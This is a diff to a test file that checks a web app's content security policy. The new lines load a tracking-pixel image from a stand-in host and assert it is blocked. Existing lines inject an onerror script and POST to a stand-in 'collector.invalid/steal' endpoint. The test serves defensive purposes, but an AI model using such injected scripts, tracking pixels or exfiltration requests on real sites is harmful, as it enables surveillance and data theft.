@@ -187,6 +187,13 @@ test('the built app runs under its content security policy, and a planted script
     const holder = document.createElement('div')
     holder.innerHTML = '<img src="data:image/png;base64,AAAA" onerror="window.__planted = 2">'
     document.body.appendChild(holder)
+    // a picture of server HTML on a host of its own choosing: a read receipt
+    const receipt = new Image()
+    const pictured = new Promise((r) => {
+      receipt.onload = () => r(true)
+      receipt.onerror = () => r(false)
+    })
+    receipt.src = 'https://tracker.invalid/open.png?shop=1001'
     let sent = true
     try {
       await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x', mode: 'no-cors' })
@@ -194,9 +201,13 @@ test('the built app runs under its content security policy, and a planted script
       sent = false
     }
     await new Promise((r) => setTimeout(r, 100))
-    return { planted: window.__planted ?? null, sent }
+    return { planted: window.__planted ?? null, sent, pictured: await pictured }
   })
-  assert.deepEqual(outcome, { planted: null, sent: false })
+  assert.deepEqual(outcome, { planted: null, sent: false, pictured: false })
+  assert.ok(
+    violations.some((v) => v.directive.startsWith('img-src') && v.blocked.startsWith('https://tracker.invalid')),
+    'the picture from any https host was not refused by the policy',
+  )
   assert.ok(
     violations.some((v) => v.directive.startsWith('script-src')),
     'no script violation was reported',
